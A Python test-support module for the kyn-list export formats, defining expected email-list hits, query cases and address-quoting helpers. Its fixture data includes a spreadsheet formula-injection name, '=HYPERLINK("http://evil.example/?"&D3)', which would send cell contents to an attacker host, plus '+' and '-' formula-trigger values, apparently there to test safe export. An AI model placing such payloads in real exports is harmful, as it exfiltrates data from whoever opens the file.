"""What the tests of the export formats share: the list of awkward entries,
the hits that extracting its departments must give, and kyn-list run on it
in a scratch directory of its own.

Each test feeds one format to a real program that reads it and compares
what that program makes of it with HITS below, which is written out by hand
from awkward_list.kyn and never taken from the program's own output.

A test is a script run as  /usr/bin/python3 TEST.py KYN_LIST  (Debian's own
Python, which has the Debian modules the readers need) with tests/support/
python on PYTHONPATH; it prints what did not match and exits 1, or prints
"ok" and exits 0.
"""

import collections
import pathlib
import re
import shutil

import script_test

HERE = pathlib.Path(__file__).resolve().parent
AWKWARD_LIST = HERE / "awkward_list.kyn"

# The departments extracted, as typed: qrt twice, whose hits come once in
# every format.
CODES = ["qrt", "bx", "odl", "qrt"]
DISTINCT_CODES = ["qrt", "bx", "odl"]

Hit = collections.namedtuple("Hit", "name department code address")

# Every hit of CODES in awkward_list.kyn. The name is the entry line up to
# its first comma, the department the rest, both without the blanks around
# them; of an address line with two addresses, each department gets the one
# that holds its "@code.". The entries of sjo, fen, fal, mark, kan, qrtx,
# odlx, -1, iana and [192 are no hits, though some of their addresses hold
# "qrt" or "odl".
HITS = [
    Hit("Andersson Anna", "Registraturen", "qrt", "anna.andersson@qrt.kyn.example"),
    Hit("Åkerström-Öhrnäs Åsa-Märta Ingegärd Björklöf Sjögård Hällström Östlund",
        "Mark", "qrt", "asa-marta.akerstrom@qrt.kyn.example"),
    Hit('Öberg "Olle"', "Blåbär; odling, norra", "odl", "olle.oberg@odl.kyn.example"),
    Hit("Lind Karin", "Registraturen", "qrt", "karin.lind@qrt.kyn.example"),
    Hit("Lind Karin", "Registraturen", "bx", "k.lind@bx.kyn.example"),
    Hit("Xerxes", "Arkivet", "bx", "xerxes@bx.kyn.example"),
    Hit("Nyström Stig; Pelle", "Drift\\norr", "bx", "stig.nystrom@bx.kyn.example"),
    Hit("Dahl Dan", "<under bildande>", "odl", "dan.dahl@odl.kyn.example"),
    Hit("Hansson Nils", "Båtvarvet", "qrt", "nils.hansson@qrt.båtvarv.example"),
    Hit("Lind Karin", "Arkivet", "qrt", "KARIN.LIND@qrt.kyn.example"),
    Hit("Ek Åsa", "Registraturen", "qrt", "åsa.ek@qrt.kyn.example"),
    Hit("O'Hara Obi", "Registraturen", "bx", 'o"hara@bx.kyn.example'),
    Hit('=HYPERLINK("http://evil.example/?"&D3)', "+Kansliet", "bx", "(evil)@bx.kyn.example"),
    Hit("-Minus Mia", "-Hemma", "odl", "back\\slash@odl.kyn.example"),
    Hit("Trasig Tor", "Drift", "odl", "tor@odl.kyn.(example)"),
]

# The domain of nils.hansson in its ASCII form (IDNA 2008), as a directory's
# "mail" holds it.
ASCII_DOMAINS = {"qrt.båtvarv.example": "qrt.xn--btvarv-iua.example"}
# What an LDAP directory cannot take, and the LDIF leaves out: the same DN,
# letter case aside, as karin.lind@qrt; a local part that is not ASCII.
NOT_IN_LDIF = {"KARIN.LIND@qrt.kyn.example", "åsa.ek@qrt.kyn.example"}
# An address no mail program reads (mutt would drop "(example)" as a
# comment): left out of the mutt alias, and named.
NOT_IN_MUTT = {"tor@odl.kyn.(example)"}

# Three addresses of departments that are no hits, which mail programs read
# only as the list has them: a domain whose ASCII form is too long (mutt
# refuses the whole alias that holds it, "Bad IDN"), a local part that is a
# quoted string already, and an address literal.
NO_ASCII_DOMAIN = "mats.alby@sjo." + "ö" * 60 + ".se"
QUOTED_ALREADY = '"cilla.citat"@iana.kyn.example'
ADDRESS_LITERAL = "lo@[192.0.2.1]"
# The addresses a mail program could take from the query only as another
# address, or not send to at all: left out of its answer, and named.
NOT_IN_QUERY = NOT_IN_MUTT | {NO_ASCII_DOMAIN}


def entry_of(address):
    """A hit as --query answers it: address, name and department."""
    hit = next(hit for hit in HITS if hit.address == address)
    return (hit.address, hit.name, hit.department)


OLLE = entry_of("olle.oberg@odl.kyn.example")
DAN = entry_of("dan.dahl@odl.kyn.example")
LONG_NAME = entry_of("asa-marta.akerstrom@qrt.kyn.example")
XERXES = entry_of("xerxes@bx.kyn.example")
STIG = entry_of("stig.nystrom@bx.kyn.example")
ASA = entry_of("åsa.ek@qrt.kyn.example")
MIA = entry_of("back\\slash@odl.kyn.example")
KARIN = entry_of("karin.lind@qrt.kyn.example")
KARIN_BX = entry_of("k.lind@bx.kyn.example")

# --query TEXT... and the entries it finds: those whose name, department or
# address holds every text, in any case, the national letters too.
QUERIES = [
    (["öberg"], [OLLE]),  # ö finds Ö
    (["BLÅBÄR"], [OLLE]),  # Å and Ä find å and ä, in the department
    (["ÅKERSTRÖM", "märta"], [LONG_NAME]),
    (["stig;", "norr"], [STIG]),  # each text in another part of the entry
    (["ODL.KYN.EX"], [OLLE, DAN, MIA]),  # in the address; odlx.kyn is not odl.kyn
    (["xerxes"], [XERXES]),  # a name of one word
    (["<under"], [DAN]),
    (["åkerström", "xerxes"], []),  # every text must be held
    (["nobody-by-that-name"], []),
    (["ohrnas"], [LONG_NAME]),  # o and a typed find Ö and ä
    (["asa", "ek"], [ASA]),  # a typed finds Å
    (["åsa"], [LONG_NAME, ASA]),  # å typed finds å and Å, not a
    (["k.lind@bx"], [KARIN_BX]),  # the second address of a line
    (["karin", "registraturen"], [KARIN, KARIN_BX]),  # each address of a line
]


ATOM = r"[A-Za-z0-9!#$%&'*+\-/=?^_`{|}~\u0080-\U0010FFFF]+"
DOT_ATOM = re.compile(rf"{ATOM}(\.{ATOM})*")
QUOTED_STRING = re.compile(r'"([^"\\]|\\.)*"')


def as_mail_programs_read(address):
    """An address as RFC 5322 writes it: a local part that is no dot-atom
    nor a quoted string already in quotes, with a backslash before each
    quote and backslash."""
    local, _, domain = address.rpartition("@")
    if DOT_ATOM.fullmatch(local) or QUOTED_STRING.fullmatch(local):
        return address
    return '"' + re.sub(r'(["\\])', r"\\\1", local) + '"@' + domain


def as_the_query_gives(address):
    """An address as --query answers it: as mail programs read it, and in
    angle brackets where its local part is quoted, which NeoMutt reads as
    an address only there."""
    written = as_mail_programs_read(address)
    return f"<{written}>" if written.startswith('"') else written


def every_entry():
    """Each address of the awkward list with its entry line's name and
    department, as --query without a text lists them: the lines from 24
    on, an address line (one that holds "@") and the line before it."""
    lines = AWKWARD_LIST.read_bytes().decode("utf-8").split("\r\n")[23:]
    entries = []
    for before, line in zip([""] + lines, lines):
        if "@" not in line:
            continue
        name, _, department = before.partition(",")
        for word in re.split(r"[ ,;<>\t]+", line):
            if "@" in word:
                entries.append((word, name.strip(), department.strip()))
    return entries

# The organisation of the vCards' ORG when no settings file names one.
ORGANISATION = "KYN"


def surname(name):
    """The list writes the surname first: the name's first word."""
    return name.split(" ", 1)[0]


def given_names(name):
    """The words after the surname; none for a name of one word."""
    return name.split(" ", 1)[1] if " " in name else ""


def hits_of(code):
    return [hit for hit in HITS if hit.code == code]


class Scratch(script_test.Scratch):
    """A directory of the test's own holding the awkward list as E-MAIL.KYN,
    converted into KYN-LIST.RND; kyn-list is run in it. The readers keep
    their state and temporary files here too, and kyn-list its user
    settings: empty, so the built-in values are in force and the host's
    settings are not."""

    def __init__(self, kyn_list):
        super().__init__(kyn_list, prefix="kyn-formats-")
        settings = self.path / ".config/kyn-list/kyn-list.toml"
        settings.parent.mkdir(parents=True)
        settings.write_text("# The tests' own settings: the built-in values.\n")

    def make_list(self):
        shutil.copyfile(AWKWARD_LIST, self.path / "E-MAIL.KYN")
        self.kyn("--convert", expect=0)

    def extract(self, format_name, codes=CODES):
        """The hits of `codes` on stdout in `format_name`, as bytes."""
        return self.kyn("--extract", "--format", format_name, *codes, expect=0).stdout


def crlf_lines(what, raw, checks):
    """The lines of `raw`, which must each end in CR LF with no other CR or
    LF in them."""
    checks.that(raw.endswith(b"\r\n"), f"{what}: the last line does not end in CR LF")
    lines = raw.split(b"\r\n")
    if lines and lines[-1] == b"":
        lines.pop()
    for number, line in enumerate(lines, 1):
        checks.that(b"\r" not in line and b"\n" not in line,
                    f"{what}: line {number} holds a lone CR or LF: {line[:100]!r}")
    return lines


def run_test(test):
    """Runs `test(scratch, checks)` in a scratch directory with the awkward
    list in it, reports and exits (script_test.run_test)."""

    def with_the_list(scratch, checks):
        scratch.make_list()
        test(scratch, checks)

    script_test.run_test(with_the_list, Scratch)
